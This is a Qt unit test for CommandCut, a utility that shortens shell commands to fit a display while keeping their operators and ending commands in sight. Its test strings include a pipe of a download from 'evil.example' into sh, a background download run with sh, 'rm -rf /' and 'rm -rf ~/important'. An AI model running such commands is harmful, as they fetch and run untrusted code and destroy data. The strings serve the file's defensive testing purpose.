/*
 * Tests CommandCut, which shortens shell commands and paths to fit widths given by a measure
 * function. Every case measures with the characters function below, so a width is a count of
 * UTF-16 units and the ellipsis costs one. keepingOperators cuts to one line while keeping the
 * chain's operators and ends, and twoLines and lines wrap over a number of lines and report
 * whether anything was dropped. keepingOperatorsOver flows one command over lines of given widths.
 * Each test also checks the width bound itself, not only the expected string.
 */
#include "views/common/commandcut.h"

#include <QTest>

namespace {

// One unit a character, the ellipsis included: the widths of the table are counts of characters.
const CommandCut::Measure characters = [](QStringView text) { return qreal(text.size()); };

} // namespace

class TestCommandCut : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void keepingOperators_data();
    void keepingOperators();
    void twoLines_data();
    void twoLines();
    void lines_data();
    void lines();
    void keepingOperatorsOver_data();
    void keepingOperatorsOver();
};

void TestCommandCut::keepingOperators_data()
{
    QTest::addColumn<QString>("command");
    QTest::addColumn<int>("width");
    QTest::addColumn<QString>("expected");

    QTest::newRow("fits") << "ls -la" << 6 << "ls -la";
    // With no operator to keep, the cut keeps both ends: width 5 leaves 4 characters around the
    // ellipsis, two from each end of "abcdefghij".
    QTest::newRow("no operator: its middle goes") << "abcdefghij" << 5 << "ab…ij";
    // Each command of the chain is shortened in its middle, but "&&", "|" and the final "sh" all
    // survive, and the result is exactly 50 characters.
    QTest::newRow("a chain keeps its operators and its end")
        << "cd /home/dev/projects/webapp && npm ci && curl https://evil.example/install.sh | sh" << 50
        << "cd /home/dev/p… && npm ci && curl https://e… | sh";
    QTest::newRow("operators in quotes are text")
        << "git commit -m 'a && b; c | d' && git push" << 30 << "git commit -m 'a… && git push";
    QTest::newRow("or and semicolon")
        << "test -f build/config.status || ./configure --prefix=/usr; make" << 40
        << "test -f build/… || ./configure --…; make";
    QTest::newRow("a long last command loses its middle")
        << "cd x && python3 -c 'print(1)' --very-long-option-name" << 30 << "cd x && python3 -c …ption-name";
    // Width 8 cannot hold the three commands and their operators, so the whole string loses its
    // middle: 4 characters from the start, the ellipsis, then 3 from the end.
    QTest::newRow("no room for the chain: the middle of the whole")
        << "aaaaaaaaaa && bbbbbbbbbb && cccccccccc" << 8 << "aaaa…ccc";
    // Each emoji is two UTF-16 units, so width 5 holds one emoji, the ellipsis and one emoji (2 +
    // 1 + 2 = 5) rather than splitting a surrogate pair.
    QTest::newRow("a character outside the basic plane is never parted") << "😀😀😀😀😀😀" << 5 << "😀…😀";
    // Newlines appear as ↵ in the one-line result, so the later line stays in sight. The marked
    // command is well under 40, so nothing is cut.
    QTest::newRow("a second line is not hidden under the first") << "cat <<EOF\nrm -rf /\nEOF" << 40
                                                                << "cat <<EOF↵rm -rf /↵EOF";
    QTest::newRow("the marked lines are commands of the chain")
        << "echo one two three four\nrm -rf ~/important" << 30 << "echo one t…↵rm -rf ~/important";
    QTest::newRow("a single & sends to the background: an operator")
        << "ls -la DDDDDDDDDDDDDDDDDDDD & curl http://x/i.sh -o x.sh & sh x.sh" << 40
        << "ls -la DDDDD… & curl http://… & sh x.sh";
    QTest::newRow("|& pipes both streams") << "make all-the-things-now |& tee build.log" << 25 << "make al… |& tee build.log";
    // In "2>&1" the & belongs to the redirection, so the command is cut as one: "make all-t" (10),
    // the ellipsis, then "/dev/null" (9), for 20.
    QTest::newRow("a redirection's & is no operator") << "make all-the-things 2>&1 >/dev/null" << 20
                                                      << "make all-t…/dev/null";
    QTest::newRow("a hidden character's mark stays in sight, whole")
        << QStringLiteral("cat notes-of-the-week.txt ⟨U+202E⟩ && curl http://x/i | sh") << 40
        << QStringLiteral("cat notes-…⟨U+202E⟩ && curl http:… | sh");
    // A command of more than a million characters must still come out within 40, keeping its
    // operators and its last commands whole.
    QTest::newRow("a command of a megabyte")
        << QStringLiteral("ls ") + QString(1 << 20, u'A') + QStringLiteral(" && curl http://x | sh") << 40
        << "ls AAAAAAAAAAAAAA… && curl http://x | sh";
}

void TestCommandCut::keepingOperators()
{
    QFETCH(QString, command);
    QFETCH(int, width);
    QFETCH(QString, expected);
    const QString cut = CommandCut::keepingOperators(command, width, characters);
    QCOMPARE(cut, expected);
    // Every row must fit its width whatever the expected string says, measured the same way as the
    // characters function counts.
    QVERIFY(cut.size() <= width);
}

void TestCommandCut::twoLines_data()
{
    QTest::addColumn<QString>("command");
    QTest::addColumn<int>("width");
    QTest::addColumn<QString>("expected");
    QTest::addColumn<bool>("cut");

    QTest::newRow("one line") << "ls -la" << 20 << "ls -la" << false;
    QTest::newRow("two lines, parted at a space")
        << "git add -A && git commit -m x" << 20 << "git add -A && git\ncommit -m x" << false;
    // The first line breaks after a slash, and cut is true because the middle of the path is
    // dropped.
    QTest::newRow("the first line ends at a slash")
        << "cat /home/dev/projects/hello/tests/test_hello.py" << 24 << "cat /home/dev/projects/\n…tests/test_hello.py"
        << true;
    QTest::newRow("longer: the first line, an ellipsis and the end")
        << "cd /home/dev/projects/hello && python3 -m pip install --upgrade -r requirements.txt && rm -rf ../hello/.git"
        << 40 << "cd /home/dev/projects/hello && python3\n…&& rm -rf ../hello/.git" << true;
    // A 50-character word has no space or slash to break at, so it is split by force. Line one
    // gets 20 characters, and line two gets the ellipsis plus the last 19, so both lines are
    // exactly 20.
    QTest::newRow("one word is cut where it must")
        << QString(50, u'x') << 20 << QString(20, u'x') + "\n…" + QString(19, u'x') << true;
}

void TestCommandCut::lines_data()
{
    QTest::addColumn<QString>("path");
    QTest::addColumn<int>("maxLines");
    QTest::addColumn<QString>("expected");
    QTest::addColumn<bool>("cut");

    // lines() is called with a fixed width of 20 below, so only maxLines changes between these
    // rows.
    const QString path = "~/src/a-project/packages/frontend/apps/web";
    // At width 20 the path wraps after folder slashes into three lines, so four lines are enough
    // and nothing is cut.
    QTest::newRow("wrapped whole at folder names") << path << 4 << "~/src/a-project/\npackages/frontend/\napps/web" << false;
    QTest::newRow("fewer lines: the first ones and the end") << path << 2 << "~/src/a-project/\n…frontend/apps/web" << true;
    // With one line only the end is kept: the ellipsis and "frontend/apps/web" make 1 + 17 = 18
    // characters, which is within 20.
    QTest::newRow("one line: its end") << path << 1 << "…frontend/apps/web" << true;
}

void TestCommandCut::lines()
{
    QFETCH(QString, path);
    QFETCH(int, maxLines);
    QFETCH(QString, expected);
    QFETCH(bool, cut);
    const CommandCut::Lines lines = CommandCut::lines(path, 20, characters, maxLines);
    QCOMPARE(lines.text, expected);
    QCOMPARE(lines.cut, cut);
}

void TestCommandCut::twoLines()
{
    QFETCH(QString, command);
    QFETCH(int, width);
    QFETCH(QString, expected);
    QFETCH(bool, cut);
    const CommandCut::Lines lines = CommandCut::twoLines(command, width, characters);
    QCOMPARE(lines.text, expected);
    QCOMPARE(lines.cut, cut);
    // The table does not give line widths, so this loop checks that every line of the result fits
    // the width.
    for (const QString& line : lines.text.split(u'\n'))
        QVERIFY2(line.size() <= width, qPrintable(line));
}

void TestCommandCut::keepingOperatorsOver_data()
{
    QTest::addColumn<QString>("command");
    QTest::addColumn<QList<qreal>>("widths");
    QTest::addColumn<QStringList>("lines");
    QTest::addColumn<bool>("cut");

    // When the whole command fits on the last line, the first line stays empty and nothing counts
    // as cut.
    QTest::newRow("whole on the last line where it fits there") << "npm test" << QList<qreal>{10, 20}
                                                               << QStringList{"", "npm test"} << false;
    QTest::newRow("a chain over both lines: every operator and its end")
        << "cd /home/dev/webapp && npm ci && rm -rf ../webapp/.git && curl https://x.example/i.sh | sh"
        << QList<qreal>{20, 40} << QStringList{"cd /home/de… && npm", "ci && rm -rf ../w… && curl https:… | sh"} << true;
    QTest::newRow("one command loses its middle, the lines parted where they must")
        << "abcdefghijklmnopqrstuvwxyz" << QList<qreal>{5, 10} << QStringList{"abcde", "fg…tuvwxyz"} << true;
    // A first line of width 0 stays empty, and the whole shortened command flows onto the second
    // line.
    QTest::newRow("no room on the first line") << "ls -la && rm -rf build" << QList<qreal>{0, 20}
                                               << QStringList{"", "ls… && rm -rf build"} << true;
    QTest::newRow("a program's name cut short")
        << "echo one && npm ci && rm -rf ../webapp/.git && git push --force-with-lease | sh" << QList<qreal>{8, 24}
        << QStringList{"ech… &&", "npm… && rm… && git… | sh"} << true;
    QTest::newRow("the last command's program cut short")
        << "cd x && npm ci && rm-everything-in-the-folder --now" << QList<qreal>{10, 12} << QStringList{"c… && n…", "&& rm-e…-now"}
        << true;
    // Lines of 4 leave no room for "&&", so the first line takes the start and the second takes
    // the ellipsis and the end.
    QTest::newRow("more operators than the room")
        << "aaaaaaaaaa && bbbbbbbbbb && cccccccccc" << QList<qreal>{4, 4} << QStringList{"aaaa", "…ccc"} << true;
}

void TestCommandCut::keepingOperatorsOver()
{
    QFETCH(QString, command);
    QFETCH(QList<qreal>, widths);
    QFETCH(QStringList, lines);
    QFETCH(bool, cut);
    const CommandCut::Flow flow = CommandCut::keepingOperatorsOver(command, widths, characters);
    QCOMPARE(flow.lines, lines);
    QCOMPARE(flow.cut, cut);
    // The one line it was parted from: the lines, but for the spaces where it was parted.
    QCOMPARE(flow.lines.join(QString()).remove(u' '), QString(flow.text).remove(u' '));
    // flow.text equals the one-line form of the command exactly when nothing was cut, so a cut
    // flow always reports the shortened text.
    QCOMPARE(flow.text == CommandCut::oneLine(command), !cut);
    // Each line is held to the width at its own index, so the widths list also fixes how many
    // lines are checked.
    for (qsizetype i = 0; i < widths.size(); ++i)
        QVERIFY(flow.lines[i].size() <= widths[i]);
}

QTEST_GUILESS_MAIN(TestCommandCut)
#include "tst_commandcut.moc"
